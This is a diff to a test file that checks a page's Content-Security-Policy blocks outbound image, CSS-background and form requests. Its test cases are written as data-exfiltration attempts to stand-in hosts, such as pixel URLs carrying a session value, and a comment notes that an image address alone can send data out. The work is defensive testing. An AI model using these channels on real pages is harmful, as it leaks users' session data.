@@ -22,7 +22,7 @@ afterAll(async () => {
   await pages?.close();
 });
 
-type Attempt = ['fetch' | 'socket', string];
+type Attempt = ['fetch' | 'socket' | 'image' | 'css image' | 'form', string];
 
 /** What the page's policy refused while the page tried these connections: the blocked addresses. */
 async function refusedDuring(...attempts: Attempt[]): Promise<string[]> {
@@ -33,7 +33,19 @@ async function refusedDuring(...attempts: Attempt[]): Promise<string[]> {
     for (const [kind, url] of list) {
       try {
         if (kind === 'fetch') await fetch(url);
-        else new WebSocket(url).close();
+        else if (kind === 'socket') new WebSocket(url).close();
+        else if (kind === 'image') new Image().src = url;
+        else if (kind === 'css image') {
+          const box = document.createElement('div');
+          box.style.backgroundImage = `url("${url}")`;
+          document.body.append(box);
+        } else {
+          const form = document.createElement('form');
+          form.method = 'post';
+          form.action = url;
+          document.body.append(form);
+          form.submit();
+        }
       } catch {
         // A refused or unreachable address fails the call; the violation events tell which.
       }
@@ -59,8 +71,24 @@ describe("the built page's Content-Security-Policy", () => {
     ['fetch', 'https://example.com/'],
     ['socket', 'ws://127.0.0.1:9/'],
     ['socket', 'wss://example.com/'],
+    // Reading a value and putting it into an image's address is enough to send it out.
+    ['image', 'https://example.com/pixel.gif?session=abc'],
+    ['image', 'http://127.0.0.1:9/pixel.gif?session=abc'],
+    ['image', 'http://localhost:9/pixel.gif?session=abc'],
+    ['css image', 'https://example.com/background.png?session=abc'],
+    ['form', 'https://example.com/collect'],
   ])('refuses a %s to %s', async (kind, url) => {
     expect(await refusedDuring([kind, url])).toEqual([url]);
+  });
+
+  it('shows its own images and those made in the page', async () => {
+    expect(
+      await refusedDuring(
+        ['image', `${pages.origin}/img/languages-icons/fr-FR.svg`],
+        ['image', 'data:image/gif;base64,R0lGODlhAQABAAAAACw='],
+        ['css image', 'data:image/gif;base64,R0lGODlhAQABAAAAACw='],
+      ),
+    ).toEqual([]);
   });
 
   it('lets the page reach the local services it was built for', async () => {
